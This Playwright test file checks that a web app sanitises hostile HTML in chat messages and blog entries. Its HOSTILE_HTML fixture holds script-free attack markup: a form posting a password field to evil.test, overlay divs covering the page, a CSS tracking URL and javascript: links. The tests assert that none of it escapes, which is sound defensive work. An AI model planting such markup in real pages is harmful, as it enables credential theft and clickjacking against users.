import { expect, test, type BrowserContext, type Locator, type Page } from '@playwright/test';
import { demoBlog, demoEntryDetails } from '../mock-server/blogs_data';
import { demoConversation } from '../mock-server/messaging_data';
import { DEMO_PURCHASER, injectFault, logInToPurchases, RELEASE_URL, resetDouble, resize, saveScreenshot } from './support';

test.use({ locale: 'fr-FR' });

test.beforeEach(resetDouble);

/**
 * What a hostile or careless editor can write without a single script: a form posting off-site, an image map,
 * sheets laid over the whole page (fixed, or absolute and blown up), a style fetching an address, and links of
 * every kind. Each piece that must not escape is marked, so that the test can find it on screen.
 */
const HOSTILE_HTML = [
  '<p>Contenu piégé</p>',
  '<form action="https://evil.test/steal" method="post"><input type="password" name="pw" value="secret">',
  '<input type="submit" value="Envoyer"><button formaction="https://evil.test/button">Valider</button></form>',
  '<p><img src="https://evil.test/plan.png" usemap="#plan" width="240" height="120" alt="plan"></p>',
  '<map name="plan"><area shape="rect" coords="0,0,240,120" href="https://evil.test/area"></map>',
  '<div data-hostile="fixed" style="position:fixed;inset:0;z-index:99999;background:rgba(200,0,0,0.4)">voile fixe</div>',
  '<div data-hostile="absolute" style="position:absolute;inset:0;z-index:99999;transform:scale(8);background:rgba(0,0,200,0.4)">voile</div>',
  '<p data-hostile="shifted" style="margin-top:-3000px;height:6000px;background:rgba(0,200,0,0.4)">décalé</p>',
  '<p style="background-image:url(https://evil.test/track.png)">fond</p>',
  '<p>Liens : <a href="javascript:window.__linkRan=1">script</a> <a href="https://www.brevane.test/suivi" target="_self">le suivi</a> ',
  '<a href="mailto:contact@brevane.test">écrire</a> <a href="/purchases/102">interne</a> <a href="data:text/html,&lt;b&gt;x&lt;/b&gt;">données</a></p>',
].join('');

/** The links of the hostile HTML as they must be shown: the checked address, or none. */
const CHECKED_LINKS = [
  ['script', null],
  ['le suivi', 'https://www.brevane.test/suivi'],
  ['écrire', 'mailto:contact@brevane.test'],
  ['interne', null],
  ['données', null],
];

const APP_HOSTS = new Set(['127.0.0.1:4173', '127.0.0.1:8787', '127.0.0.1:8788']);

/** Every request of the tab and of any tab it opens that leaves the app and its server; none reaches the network. */
async function recordOffSiteRequests(context: BrowserContext): Promise<{ method: string; url: string }[]> {
  const offSite: { method: string; url: string }[] = [];
  await context.route(
    (url) => url.protocol.startsWith('http') && !APP_HOSTS.has(url.host),
    async (route) => {
      offSite.push({ method: route.request().method(), url: route.request().url() });
      await route.fulfill({ status: 204 });
    },
  );
  return offSite;
}

/** The deepest element at a point of the window, through shadow roots, and whether it is one of the hostile pieces. */
function hostileAt(page: Page, x: number, y: number): Promise<string | null> {
  return page.evaluate(
    ([px, py]) => {
      let element = document.elementFromPoint(px, py);
      while (element?.shadowRoot) {
        const inner = element.shadowRoot.elementFromPoint(px, py);
        if (!inner || inner === element) break;
        element = inner;
      }
      return element?.closest('[data-hostile]')?.getAttribute('data-hostile') ?? null;
    },
    [x, y],
  );
}

/**
 * Presses every element of `scope` in turn where a user could: at the middle of the part of it that shows inside
 * `scope` and the window. The app's address never changes; the tabs that links open are closed after.
 */
async function pressEverything(page: Page, scope: Locator): Promise<void> {
  const address = page.url();
  const elements = scope.locator('a, img, p, div, span, b, strong');
  const count = await elements.count();
  expect(count).toBeGreaterThan(0);
  for (let index = 0; index < count; index += 1) {
    const point = await visibleMiddle(page, elements.nth(index), scope);
    if (!point) continue;
    await page.mouse.click(point.x, point.y);
    expect(page.url()).toBe(address);
  }
  for (const other of page.context().pages()) if (other !== page) await other.close();
}

async function visibleMiddle(page: Page, element: Locator, scope: Locator): Promise<{ x: number; y: number } | null> {
  if (!(await element.isVisible())) return null;
  await element.scrollIntoViewIfNeeded();
  const [own, outer] = [await element.boundingBox(), await scope.boundingBox()];
  if (!own || !outer) return null;
  const window = page.viewportSize()!;
  const left = Math.max(own.x, outer.x, 0);
  const right = Math.min(own.x + own.width, outer.x + outer.width, window.width);
  const top = Math.max(own.y, outer.y, 0);
  const bottom = Math.min(own.y + own.height, outer.y + outer.height, window.height);
  return right - left < 2 || bottom - top < 2 ? null : { x: (left + right) / 2, y: (top + bottom) / 2 };
}

async function expectContained(page: Page, scope: Locator): Promise<void> {
  const size = page.viewportSize()!;
  const points = [
    [size.width / 2, size.height / 2],
    [10, 10],
    [size.width - 10, size.height - 10],
  ];
  for (const [x, y] of points) expect(await hostileAt(page, x, y), `at ${x}, ${y}`).toBeNull();
  await expect(scope.locator('form, input, button, select, textarea, map, area, [action], [formaction]')).toHaveCount(0);
  expect(await page.evaluate(() => '__linkRan' in window)).toBe(false);
  const links = scope.locator('a');
  expect(await links.evaluateAll((all) => all.map((link) => [link.textContent, link.getAttribute('href')]))).toEqual(CHECKED_LINKS);
  expect(await links.evaluateAll((all) => all.map((link) => `${link.getAttribute('target')} ${link.getAttribute('rel')}`))).toEqual(
    CHECKED_LINKS.map(() => '_blank noopener noreferrer'),
  );
}

function expectNothingPostedOffSite(offSite: { method: string; url: string }[]): void {
  expect(offSite.filter(({ method }) => method !== 'GET')).toEqual([]);
  expect(offSite.map(({ url }) => url).filter((url) => /evil\.test\/(steal|button|area)/.test(url))).toEqual([]);
}

test('a hostile message neither posts, navigates nor covers the app, and its links hold checked addresses', async ({ page, context }) => {
  const offSite = await recordOffSiteRequests(context);
  const msgs = demoConversation(101, 3101, new Date())!.map((message) => (message.idtickm === 9103 ? { ...message, body: HOSTILE_HTML } : message));
  await injectFault({
    path: '/flutter-api/purchases/101/messages/3101',
    method: 'GET',
    body: { msgs, upload_attachment_url: '/flutter-api/purchases/101/messages/3101' },
  });
  await resize(page, 1280);
  await logInToPurchases(page, DEMO_PURCHASER);
  await page.goto(`${RELEASE_URL}/purchases/101/messages`);
  const message = page.getByTestId('conversation').locator('article', { hasText: 'Contenu piégé' });
  await expect(message).toBeVisible();
  await expect(message.locator('[style]', { hasText: 'voile' })).toHaveCount(0);

  await expectContained(page, message);
  await saveScreenshot(page, 'hostile-message-1280');
  await pressEverything(page, message);
  expectNothingPostedOffSite(offSite);
  expect(offSite.map(({ url }) => url)).toContain('https://www.brevane.test/suivi');
});

for (const width of [375, 1280]) {
  test(`at ${width} px a hostile content entry stays in its box and neither posts nor navigates`, async ({ page, context }) => {
    const offSite = await recordOffSiteRequests(context);
    const details = demoEntryDetails(demoBlog(101, 12)!, 301)!;
    const entry = { ...(details.entry as object), content: HOSTILE_HTML };
    await injectFault({ path: '/flutter-api/purchases/101/blogs/12/entries/301/', method: 'GET', body: { ...details, entry } });
    await resize(page, width);
    await logInToPurchases(page, DEMO_PURCHASER);
    await page.goto(`${RELEASE_URL}/purchases/101/blog/12/301`);
    const body = page.getByTestId('entryBlogRoute').getByTestId('content-html');
    await expect(body.getByText('Contenu piégé')).toBeVisible();
    await expect(body.locator('[data-hostile="fixed"]')).not.toHaveAttribute('style', /fixed/);
    await expect(body.locator('[style*="url"]')).toHaveCount(0);

    await expectContained(page, body);
    await body.getByText('Contenu piégé').scrollIntoViewIfNeeded();
    await saveScreenshot(page, `hostile-entry-${width}`);
    await pressEverything(page, body);
    expectNothingPostedOffSite(offSite);
    expect(offSite.map(({ url }) => url)).not.toContain('https://evil.test/track.png');
  });
}
